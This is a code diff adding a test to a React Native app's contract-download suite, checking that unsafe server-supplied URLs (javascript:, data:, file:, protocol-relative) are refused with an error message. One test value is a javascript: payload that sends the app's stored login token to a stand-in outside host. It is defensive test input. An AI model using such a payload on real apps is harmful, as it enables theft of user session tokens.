@@ -243,4 +243,27 @@ describe('contract download', () => {
     // Only the menu's own failure keeps the tab from loading it again on the way back.
     await waitFor(() => expect(server.calls('app_2006')).toHaveLength(2));
   });
+
+  it.each([
+    "javascript:fetch('https://fora.example/?t='+localStorage.getItem('@LumevaStore:token'))",
+    '  JavaScript:alert(1)',
+    'data:application/pdf;base64,JVBERi0xLjQ=',
+    'file:///sdcard/Download/contrato_rede_lumeva.pdf',
+    '//fora.example/contrato.pdf',
+    '/contratos/abc.pdf',
+  ])('fetches nothing from the address %j, says so and takes the tile again', async (url) => {
+    const server = await openServices(serverWith({ app_2506: { status: 200, body: { url } } }));
+    await fireEvent.press(tile('Contrato'));
+
+    expect(await screen.findByText('Não foi possível salvar o arquivo.')).toBeTruthy();
+    expect(fakeFiles.saves).toEqual([]);
+    expect(fakeFiles.refused.map((save) => save.source)).toEqual([url]);
+    expect(fakeLinks.opened).toEqual([]);
+    await fireEvent.press(screen.getByText('OK, Entendi!'));
+    await waitFor(() => expect(currentRouteName()).toBe('Services'));
+
+    await fireEvent.press(tile('Contrato'));
+    await waitFor(() => expect(server.calls('app_2506')).toHaveLength(2));
+    expect(await screen.findByText('Não foi possível salvar o arquivo.')).toBeTruthy();
+  });
 });
